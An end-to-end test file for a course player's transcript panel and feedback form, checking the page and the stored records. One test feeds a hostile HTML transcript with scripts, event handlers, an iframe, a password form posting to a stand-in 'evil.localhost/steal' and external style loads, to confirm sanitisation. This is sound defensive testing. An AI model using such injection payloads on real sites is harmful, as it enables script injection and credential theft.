/*
 * Drives the player's transcript panel in a real page and compares what it shows with what the
 * platform then holds. One window, signed in as a newly created member, is opened before the tests
 * and shared by them, so the member's records and the page's state carry over from one test to the
 * next. Course tests enter through the home screen, pick a unit by its card, act on the panel and
 * wait for the message that closes the step. Only after that message do they read the member's
 * records back with the master key, past the page. Tests that need special unit content pass
 * changed data to withObjectChange and do their checks in its callback.
 */
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import AxeBuilder from '@axe-core/playwright'
import ParseAdmin from 'parse/node'
import type { Page } from 'playwright-core'
import { storageKeys } from '../core/storageUtils'
import { go } from './app'
import { startBackendAsBrowser, withObjectChange } from './backendAsBrowser'
import { createMember, openSignedIn, type SignedInWindow } from './signedIn'

/**
 * Route query for the player. openCourse spreads it and may replace subCourseId, so the value here
 * is only the default.
 */
const course = { playSrcType: 'course', id: 'qnltCour01', subCourseId: 'sc01', title: '第一週：覺察呼吸' }
/**
 * The transcript test opens the course and finds this unit's text without selecting a card, so it
 * has to be the unit the player shows first in sc01.
 */
const mediaUnit = 'qnltCUnt01'
/**
 * Written the way getComputedStyle reports a colour, so one string serves both in the style sheet
 * and in the comparisons.
 */
const red = 'rgb(255, 0, 0)'

const screen = (page: Page) => page.locator('[data-screen="player"]')
/**
 * Looked up inside the player screen, so a match elsewhere in the page does not count.
 */
const panel = (page: Page) => screen(page).locator('[data-panel="transcript"]')

/** The message the controls kit shows last. */
const lastMessage = (page: Page) => page.locator('.el-message .el-message__content').last()

/**
 * Polls because a message appears some time after the click, and the one from the step before may
 * still be the last on show. The inner limit of 2 seconds lets a read that finds no message give
 * up, so that the poll can try again within its 10 seconds.
 */
async function expectMessage(page: Page, text: string): Promise<void> {
  await expect.poll(() => lastMessage(page).textContent({ timeout: 2000 }), { timeout: 10_000 }).toBe(text)
}

/** Selects a course unit by its card in the content list. */
async function selectUnit(page: Page, unitId: string): Promise<void> {
  await screen(page).locator(`.playerLeftListCourseCard[data-id="${unitId}"]`).click()
}

/** Opens a sub-course of the course afresh, from the home screen: the first week unless another is named. */
async function openCourse(page: Page, subCourseId = course.subCourseId): Promise<void> {
  // The wait for the home screen matters: without it the panel left open by an earlier test could
  // satisfy the last wait here before the new sub-course is shown.
  await go(page, 'home')
  await page.locator('[data-screen="home"]').waitFor()
  // subCourseId comes after the spread and so wins over the one in course: openCourse(page,
  // 'sc05') keeps the id and title but opens sc05.
  await go(page, 'player', { ...course, subCourseId })
  await panel(page).waitFor()
}

/** The member's records of one course unit, as the platform holds them. */
function unitRecords(userId: string, unitId: string) {
  // User and unit are matched as pointers built from their ids alone, without loading either
  // object. The master key lets the query see records whatever their access rules say. With no
  // match it gives an empty list.
  return new ParseAdmin.Query('CourseUnitUserRecord')
    .equalTo('user', ParseAdmin.User.createWithoutData(userId))
    .equalTo('courseUnit', ParseAdmin.Object.fromJSON({ className: 'CourseUnit', objectId: unitId }))
    .find({ useMasterKey: true })
}

/**
 * Takes away what an earlier test may have left for this unit; with no records the loop does
 * nothing.
 */
async function removeUnitRecords(userId: string, unitId: string): Promise<void> {
  for (const record of await unitRecords(userId, unitId)) await record.destroy({ useMasterKey: true })
}

/**
 * Returns one readable line per finding, the rule's id and the elements it concerns, so a failed
 * comparison with [] names the culprits. Findings of lower impact are dropped. Legacy mode
 * finishes the analysis in the page itself instead of opening an extra blank page for it.
 */
async function axeFindings(page: Page): Promise<string[]> {
  const result = await new AxeBuilder({ page }).include('[data-panel="transcript"]').setLegacyMode(true).analyze()
  return result.violations
    .filter((violation) => violation.impact === 'critical' || violation.impact === 'serious')
    .map((violation) => `${violation.id}: ${violation.nodes.map((node) => node.target.join(' ')).join(', ')}`)
}

describe('the notes panel of the player', () => {
  let app: SignedInWindow
  let page: Page

  // The player settings are written to localStorage before the application starts, so that it
  // finds them when it first reads them. The pixel sizes expected further down go with the
  // fontSize of 2 stored here. Key and value are handed over as arguments because the callback
  // runs in the page, where this module's variables do not exist.
  beforeAll(async () => {
    startBackendAsBrowser()
    app = await openSignedIn(await createMember('筆記學員'), {
      beforeStart: (start) =>
        start.evaluate(
          ([key, value]) => localStorage.setItem(key, value),
          [storageKeys.playerSettings, JSON.stringify({ audioVolume: 100, audioSpeedIndex: 1, loop: 0, fontSize: 2 })],
        ),
    })
    page = app.page
  })

  afterAll(async () => {
    // The optional call covers a failed beforeAll, where app was not assigned and there is nothing
    // to close.
    await app?.close()
  })

  it('shows a hostile transcript cleaned and contained, scaled, and seeks from its anchors', async () => {
    // Each part tries one way out of the panel: rules for the whole page, loads from another host
    // through sheet, frame, form and image, code in a script or handler, and a paragraph fixed
    // over the window. The three code fragments set __ran to different numbers, so a failure tells
    // which one ran.
    const transcript =
      '<style>@import url(https://evil.localhost/x.css); body { display: none !important } ' +
      `* { color: ${red} !important } :host { position: fixed; inset: 0 } ` +
      'p { background: url(https://evil.localhost/bg.png) } ' +
      '.notesFrame, div { contain: none !important; position: static !important }</style>' +
      '<p>前言</p><p><anchor data-time="0">開始</anchor>第一段</p>' +
      '<p><anchor data-time="30" onclick="window.__ran = 1">第二段</anchor></p>' +
      '<div>分段文字</div>' +
      '<script>window.__ran = 2</script><iframe src="https://evil.localhost/frame"></iframe>' +
      '<form action="https://evil.localhost/steal"><input name="password"><button>送出</button></form>' +
      '<img src="https://evil.localhost/track.png" onerror="window.__ran = 3" alt="追蹤">' +
      '<p class="cover" style="position: fixed; top: 0; left: 0; width: 100vw; height: 20px; z-index: 2147483647">蓋板</p>' +
      '<p><a href="https://quenlit.example/terms">條款</a></p>'
    // The present data is read first and spread below, so that only the transcript differs and the
    // unit's other media fields, such as those its audio needs, stay as they were.
    const unit = await new ParseAdmin.Query('CourseUnit').get(mediaUnit, { useMasterKey: true })
    const data = unit.get('data') as { media: Record<string, unknown> }
    await withObjectChange(
      'CourseUnit',
      mediaUnit,
      { data: { ...data, media: { ...data.media, transcript } } },
      async () => {
        await openCourse(page)
        const text = panel(page).locator('.notesFrame')
        // Needed before the count below: count() does not wait, and an empty panel would also give
        // 0.
        await text.locator('anchor').first().waitFor()

        expect(await text.locator('script, iframe, form, input, button, [onclick], [onerror]').count()).toBe(0)
        expect(await page.evaluate(() => (window as { __ran?: number }).__ran)).toBeUndefined()
        const sheet = await text.locator('style').textContent()
        // The sheet is kept but filtered: its rule for * has to survive, while imports, url()
        // values and :host selectors have to be gone.
        expect(sheet).toContain(`* { color: ${red} !important }`)
        expect(sheet).not.toMatch(/@import|url\(|:host/)

        // The sheet styles the text it came with, and nothing outside it.
        expect(
          await text
            .locator('p')
            .first()
            .evaluate((element) => getComputedStyle(element).color),
        ).toBe(red)
        // The sheet's rule for body would hide the whole page if it reached the document.
        expect(await page.evaluate(() => getComputedStyle(document.body).display)).not.toBe('none')
        const outside = await page.evaluate(() =>
          Array.from(document.querySelectorAll('body *'))
            .filter((element) => !element.closest('.notesHtml'))
            .filter((element) => element.getBoundingClientRect().width > 0)
            .map((element) => getComputedStyle(element).color),
        )
        // Guards the next line: an empty list of elements would contain no red either.
        expect(outside.length).toBeGreaterThan(0)
        expect(outside.filter((color) => color === red)).toEqual([])
        // What the text fixes in place stays inside the panel: the window's top left corner is not covered.
        const [coverTop, frameTop] = await text.evaluate((frame) => [
          frame.querySelector('.cover')?.getBoundingClientRect().top ?? 0,
          frame.getBoundingClientRect().top,
        ])
        // Fixed to the window, the cover would sit at 0; contained, it starts no higher than the
        // frame. A missing cover also counts as 0 and fails as long as the frame lies below the
        // window's top edge.
        expect(coverTop).toBeGreaterThanOrEqual(frameTop)
        // With no element at that point the optional chain yields undefined, which is not null, so
        // that case counts as covered too.
        const covered = await page.evaluate(() => document.elementFromPoint(2, 2)?.closest('.notesHtml') !== null)
        expect(covered).toBe(false)

        // The text size and the indent go together: 48px is one and a half times 32px.
        expect(await text.evaluate((element) => element.style.fontSize)).toBe('32px')
        expect(await text.locator('div').evaluate((element) => element.style.textIndent)).toBe('48px')
        // The labels are made from data-time, in seconds: 0 becomes 00:00 and 30 becomes 00:30.
        expect(await text.locator('anchor').evaluateAll((anchors) => anchors.map((a) => a.dataset.label))).toEqual([
          '00:00',
          '00:30',
        ])

        const audio = screen(page).locator('audio').first()
        // A readyState above 0 means the audio's metadata has arrived; the clicks below wait for
        // that so that there is a medium to seek in.
        await expect.poll(() => audio.evaluate((element: HTMLAudioElement) => element.readyState)).toBeGreaterThan(0)
        await text.locator('anchor[data-time="30"]').click()
        await expect.poll(() => audio.evaluate((element: HTMLAudioElement) => element.currentTime)).toBe(30)
        await text.locator('anchor[data-time="0"]').click()
        // The anchor for 0 lands at 0.01 rather than at 0. With three digits the difference must
        // stay below 0.0005, so a plain 0 would not pass.
        await expect.poll(() => audio.evaluate((element: HTMLAudioElement) => element.currentTime)).toBeCloseTo(0.01, 3)
        // The position is back near the start at this point, so reaching 30 again can only come
        // from the Enter key on the focused anchor.
        await text.locator('anchor[data-time="30"]').focus()
        await page.keyboard.press('Enter')
        await expect.poll(() => audio.evaluate((element: HTMLAudioElement) => element.currentTime)).toBe(30)

        await text.getByText('條款').click()
        // The link has to leave through the shell, which logs the address it was asked to open.
        await expect.poll(() => app.shellLog).toContain('openExternal: https://quenlit.example/terms')
        // Resource timing lists what the page has fetched, so a load set off by the sheet, the
        // frame or the image would show up under its address.
        const requested = await page.evaluate(() => performance.getEntriesByType('resource').map((entry) => entry.name))
        expect(requested.filter((name) => name.includes('evil.localhost'))).toEqual([])
        expect(await axeFindings(page)).toEqual([])
      },
    )
  })

  it('opens a reading text’s appendix, marks the text completed and keeps the record on the platform', async () => {
    const unit = await new ParseAdmin.Query('CourseUnit').get('qnltCUnt03', { useMasterKey: true })
    // Two entries on purpose: the panel is expected to offer the first as a button and to show
    // nothing of the second.
    const appendix = [
      { name: '講義下載', url: 'https://quenlit.example/handout.pdf' },
      { name: '第二份', url: 'https://quenlit.example/second.pdf' },
    ]
    await withObjectChange('CourseUnit', 'qnltCUnt03', { data: { ...unit.get('data'), appendix } }, async () => {
      await openCourse(page)
      await selectUnit(page, 'qnltCUnt03')
      await panel(page).getByRole('button', { name: '講義下載' }).click()
      await expect.poll(() => app.shellLog).toContain('openExternal: https://quenlit.example/handout.pdf')
      expect(await panel(page).getByText('第二份').count()).toBe(0)
    })
    // Works on the panel loaded above; the unit is not opened again after the callback ends.
    await panel(page).getByRole('button', { name: '標示為已完成' }).click()
    await expectMessage(page, '單元完成')
    // The name is matched as a part, and the earlier label contains this one. What tells the
    // finished state from the one before is that the button is disabled.
    await expect.poll(() => panel(page).getByRole('button', { name: '已完成' }).isDisabled()).toBe(true)

    // Taking the rest apart checks that there is exactly one record: a second one lands in others,
    // and a missing one makes the fields below undefined.
    const [record, ...others] = await unitRecords(app.user.objectId, 'qnltCUnt03')
    expect(others).toEqual([])
    // Marking a unit completed without a form leaves the record pending, not public and with an
    // empty feedback object.
    expect([
      record?.get('isCompleted'),
      record?.get('status'),
      record?.get('isPublic'),
      record?.get('feedback'),
    ]).toEqual([true, 'pending', false, {}])
  })

  it('checks the feedback note in order, sends it, edits it and deletes it', async () => {
    await openCourse(page)
    await selectUnit(page, 'qnltCUnt05')
    const form = panel(page).locator('.unitNoteForm')
    await form.waitFor()
    // The asterisk marks the fields that must be filled. The third has none, and the checks below
    // pass over it without a message.
    expect(await form.locator('.unitNoteLabel').allTextContents()).toEqual([
      '*整體受用',
      '*本週練習次數',
      '印象最深的練習',
      '*心得',
    ])
    const send = () => form.getByRole('button', { name: '送出' }).click()

    await send()
    await expectMessage(page, '請評星星!')
    // The first attempt creates the member's record, not yet completed.
    const [created] = await unitRecords(app.user.objectId, 'qnltCUnt05')
    // Kept for later: the edited note must still be this same record, by id.
    expect([created?.get('isCompleted'), created?.get('status')]).toEqual([false, 'pending'])

    // Counting starts at 0, so this is the fourth star, stored below as rate 4.
    await form.locator('.el-rate__item').nth(3).click()
    await send()
    await expectMessage(page, '請填寫本週練習次數!')

    await form.locator('.el-select').click()
    // Searched in the page and not in the form, because the kit draws the list of options outside
    // the field it belongs to.
    await page.locator('.el-select-dropdown__item', { hasText: '3-5 次' }).click()
    await send()
    // The check goes from the select straight to the comment, as the checkbox field between them
    // is optional.
    await expectMessage(page, '請填寫練習心得!')

    await form.getByText('行禪').click()
    await form.getByText('數息').click()
    await form.getByPlaceholder('請輸入').fill('每天早上練習呼吸。')
    // Checked twice in this test, here with the form filled in and later with the submitted note,
    // since the two are different markup.
    expect(await axeFindings(page)).toEqual([])
    await send()
    // The first complete submission reports the unit as completed; a later edit reports only that
    // it was sent.
    await expectMessage(page, '單元完成')

    const submitted = panel(page).locator('.submittedNote')
    await submitted.waitFor()
    expect(await submitted.locator('.submittedNoteLine').textContent()).toMatch(/^\d{4}\/\d{2}\/\d{2}．不公開$/)
    // The inner text keeps the line break between label and answer. The two ticked choices are
    // joined into one line.
    expect(await submitted.locator('.submittedNoteAnswer').allInnerTexts()).toEqual([
      '本週練習次數\n3-5 次',
      '印象最深的練習\n行禪、數息',
    ])
    expect(await submitted.locator('.submittedNoteComment').textContent()).toBe('每天早上練習呼吸。')
    expect(await axeFindings(page)).toEqual([])

    await submitted.getByRole('button', { name: '編輯' }).click()
    await form.waitFor()
    expect(await form.getByPlaceholder('請輸入').inputValue()).toBe('每天早上練習呼吸。')
    await form.getByPlaceholder('請輸入').fill('改為每天晚上練習。')
    await form.getByText('是否願意公開您的心得？').click()
    await send()
    await expectMessage(page, '送出完成')
    // Polled, as the message alone does not prove that the panel has drawn the note again.
    await expect.poll(() => submitted.locator('.submittedNoteLine').textContent()).toMatch(/．公開$/)

    const [edited, ...others] = await unitRecords(app.user.objectId, 'qnltCUnt05')
    expect(others).toEqual([])
    // An edit writes to the record the first attempt created instead of adding another.
    expect(edited?.id).toBe(created?.id)
    expect([edited?.get('isCompleted'), edited?.get('status'), edited?.get('isPublic')]).toEqual([
      true,
      'pending',
      true,
    ])
    // The fourth star gives rate 4. A select stores one string and a checkbox field a list, each
    // with the field's id, type and label, so the note can be read without the unit's definition.
    expect(edited?.get('feedback')).toEqual({
      rate: 4,
      customFields: [
        { id: 1, type: 'select', value: '3-5 次', label: '本週練習次數' },
        { id: 2, type: 'checkbox', value: ['行禪', '數息'], label: '印象最深的練習' },
      ],
      comment: '改為每天晚上練習。',
    })

    await submitted.getByRole('button', { name: '刪除' }).click()
    const box = page.locator('.el-message-box')
    expect(await box.locator('.el-message-box__title').textContent()).toBe('提示')
    expect(await box.locator('.el-message-box__message').textContent()).toBe('確定要刪除?')
    // Cancelling must leave the record in place, which the query after the message confirms.
    await box.getByRole('button', { name: '取消' }).click()
    await expectMessage(page, '取消刪除')
    expect(await unitRecords(app.user.objectId, 'qnltCUnt05')).toHaveLength(1)

    await submitted.getByRole('button', { name: '刪除' }).click()
    await box.getByRole('button', { name: '確定' }).click()
    await expectMessage(page, '刪除成功')
    // After the deletion the panel returns to a blank form, and no record of the unit is left for
    // this member.
    await form.waitFor()
    expect(await form.getByPlaceholder('請輸入').inputValue()).toBe('')
    expect(await unitRecords(app.user.objectId, 'qnltCUnt05')).toEqual([])
  })
  it('shows fields by id, checks them in definition order and leaves out a field it cannot hold', async () => {
    // 延伸練習：各類單元
    await openCourse(page, 'sc05')
    // This unit separates two orders: labels appear by field id, while the checks on sending
    // follow the order in which the unit defines its fields.
    await selectUnit(page, 'qnltCUnt14')
    const form = panel(page).locator('.unitNoteForm')
    await form.waitFor()
    expect(await form.locator('.unitNoteLabel').allTextContents()).toEqual([
      '*整體受用',
      '*練習的時段',
      '*練習的方式',
      '想對老師說的話',
      '*心得',
    ])
    const send = () => form.getByRole('button', { name: '送出', exact: true }).click()
    // The third star, stored below as rate 3. With the rating given, the messages that follow
    // concern the other fields only.
    await form.locator('.el-rate__item').nth(2).click()
    await send()
    // The note field of id 3 is listed first: its check comes before that of the select of id 1.
    await expectMessage(page, '請填寫練習心得!')
    // Several inputs share this placeholder; the comment is the last of them, as its label is last
    // in the form.
    await form.getByPlaceholder('請輸入').last().fill('晚上練習比較專注。')
    await send()
    await expectMessage(page, '請填寫練習的時段!')
    await form.locator('.el-select').click()
    await page.locator('.el-select-dropdown__item', { hasText: '晚上' }).click()
    await send()
    await expectMessage(page, '請填寫練習的方式!')
    await form.getByText('行禪').click()
    // The second click takes the choice back. An emptied checkbox list must count as unfilled,
    // just like one not touched.
    await form.getByText('行禪').click()
    await send()
    await expectMessage(page, '請填寫練習的方式!')
    await form.getByText('身體掃描').click()
    await send()
    await expectMessage(page, '單元完成')
    const [record] = await unitRecords(app.user.objectId, 'qnltCUnt14')
    // The optional field was left blank and has no entry here. The two that are present stand in
    // id order.
    expect(record?.get('feedback')).toEqual({
      rate: 3,
      customFields: [
        { id: 1, type: 'select', value: '晚上', label: '練習的時段' },
        { id: 2, type: 'checkbox', value: ['身體掃描'], label: '練習的方式' },
      ],
      comment: '晚上練習比較專注。',
    })

    // This unit has a field of type date, which the form reports and leaves out while the
    // remaining fields stay usable. It shows no rating either, so sending goes straight to the
    // first text field.
    await selectUnit(page, 'qnltCUnt15')
    await expectMessage(page, '有單元讀取失敗 date')
    expect(await form.locator('.unitNoteLabel').allTextContents()).toEqual(['*一句話心得', '*心得'])
    await send()
    await expectMessage(page, '請填寫一句話心得!')
  })

  it('shows an external volume with its front lines and style sheet, and seeks only from the first medium’s marks', async () => {
    await go(page, 'home')
    await page.locator('[data-screen="home"]').waitFor()
    await go(page, 'player', { playSrcType: 'lecture', id: 'qnltPLec04', title: '經典選讀' })
    const front = panel(page).locator('.transcriptFrontEntry')
    // Polled because the lines arrive with the volume, some time after the route has changed.
    await expect
      .poll(() => front.allTextContents())
      .toEqual(['・作品 ｜ 經典選讀', '・冊次 ｜ 卷一', '・譯者 ｜ AMEC 編譯組'])
    expect(await front.first().evaluate((line) => line.style.fontSize)).toBe('34px')

    const text = panel(page).locator('.notesFrame')
    // A style element is not visible, so the default wait for visibility would run out; being
    // attached is enough.
    await text.locator('style').waitFor({ state: 'attached' })
    expect(await text.locator('style').textContent()).toContain('.seek-to-display')
    const marks = text.locator('.seek-to')
    // The fourth mark belongs to another medium and is told apart only by its extra class, which
    // the sheet uses to colour it differently.
    expect(await marks.evaluateAll((all) => all.map((mark) => [mark.textContent, mark.className]))).toEqual([
      ['從頭朗讀', 'seek-to'],
      ['第二句', 'seek-to'],
      ['第三句', 'seek-to'],
      ['影片第五秒（另一媒體，不可點）', 'seek-to seek-to-display'],
    ])
    expect(await marks.evaluateAll((all) => all.map((mark) => (mark as HTMLElement).style.fontSize))).toEqual([
      '28px',
      '28px',
      '28px',
      '28px',
    ])
    // The volume's own sheet colours its marks, inside the panel only.
    const [seeking, shownOnly] = await marks
      .evaluateAll((all) => all.map((mark) => getComputedStyle(mark).color))
      .then((colours) => [colours[0], colours[3]])
    expect([seeking, shownOnly]).toEqual(['rgb(26, 95, 180)', 'rgb(153, 153, 153)'])

    await screen(page).getByRole('button', { name: '音檔', exact: true }).click()
    const audio = screen(page).locator('audio').first()
    // As in the course test, seeking waits for the audio's metadata.
    await expect.poll(() => audio.evaluate((element: HTMLAudioElement) => element.readyState)).toBeGreaterThan(0)
    await text.getByText('第二句').click()
    await expect.poll(() => audio.evaluate((element: HTMLAudioElement) => element.currentTime)).toBe(10)
    await text.getByText('影片第五秒（另一媒體，不可點）').click()
    // There is no change to poll for when a click should do nothing, so a fixed pause gives a
    // wrong seek time to happen. The position was moved to 10 beforehand, which a jump to the
    // fifth second would alter.
    await page.waitForTimeout(300)
    expect(await audio.evaluate((element: HTMLAudioElement) => element.currentTime)).toBe(10)
    await text.getByText('從頭朗讀').click()
    await expect.poll(() => audio.evaluate((element: HTMLAudioElement) => element.currentTime)).toBeCloseTo(0.01, 3)

    // A body without a head end is shown without the sheet.
    await screen(page).locator('.playerLeftListLectureCard[data-id="2"]').click()
    // Waits for the second volume's text, so that the missing sheet below is not judged on the
    // first volume.
    await expect.poll(() => text.textContent()).toContain('花開花落')
    expect(await text.locator('style').count()).toBe(0)
    expect(await front.allTextContents()).toEqual(['・作品 ｜ 經典選讀', '・冊次 ｜ 卷二'])
  })

  it('shows a completed unit’s stored note, and an edit keeps the status the review gave it', async () => {
    // The feedback test uses the same unit. Clearing it first makes the record stored here the
    // only one the panel can find.
    await removeUnitRecords(app.user.objectId, 'qnltCUnt05')
    const stored = new ParseAdmin.Object('CourseUnitUserRecord')
    // Written with the master key as a note already past its first state: status is applied, where
    // a note sent from the form starts as pending.
    await stored.save(
      {
        user: ParseAdmin.User.createWithoutData(app.user.objectId),
        courseUnit: ParseAdmin.Object.fromJSON({ className: 'CourseUnit', objectId: 'qnltCUnt05' }),
        isCompleted: true,
        status: 'applied',
        isPublic: true,
        feedback: {
          rate: 3,
          customFields: [{ id: 1, type: 'select', label: '本週練習次數', value: '每天' }],
          comment: '舊心得',
        },
      },
      { useMasterKey: true },
    )
    // The record is removed in finally, so a failed check does not leave it behind.
    try {
      await openCourse(page)
      await selectUnit(page, 'qnltCUnt05')
      const submitted = panel(page).locator('.submittedNote')
      await submitted.waitFor()
      expect(await submitted.locator('.submittedNoteLine').textContent()).toMatch(/．公開$/)
      // Only the stored answer is listed; the unit's checkbox field, which this note does not
      // answer, gets no line.
      expect(await submitted.locator('.submittedNoteAnswer').allInnerTexts()).toEqual(['本週練習次數\n每天'])

      // Another unit, and back: the panel loads the stored note again rather than keeping a form.
      await selectUnit(page, 'qnltCUnt03')
      // Either label will do, because the test of the reading text may already have completed this
      // unit for the shared member.
      await panel(page)
        .getByRole('button', { name: /標示為已完成|已完成/ })
        .waitFor()
      expect(await panel(page).locator('.submittedNote, .unitNoteForm').count()).toBe(0)
      await selectUnit(page, 'qnltCUnt05')
      await submitted.getByRole('button', { name: '編輯' }).click()
      const form = panel(page).locator('.unitNoteForm')
      expect(await form.getByPlaceholder('請輸入').inputValue()).toBe('舊心得')
      await form.getByPlaceholder('請輸入').fill('新心得')
      await form.getByRole('button', { name: '送出' }).click()
      await expectMessage(page, '送出完成')
      await submitted.waitFor()

      // The edit was made by the page, so the local object still holds the old values until it is
      // fetched.
      await stored.fetch({ useMasterKey: true })
      // Only the comment may differ from what was stored: applied must not fall back to pending,
      // and the rating and the answer to the select are carried through the form.
      expect([stored.get('status'), stored.get('isPublic'), stored.get('feedback')]).toEqual([
        'applied',
        true,
        { rate: 3, customFields: [{ id: 1, type: 'select', label: '本週練習次數', value: '每天' }], comment: '新心得' },
      ])
    } finally {
      await stored.destroy({ useMasterKey: true })
    }
  })
})
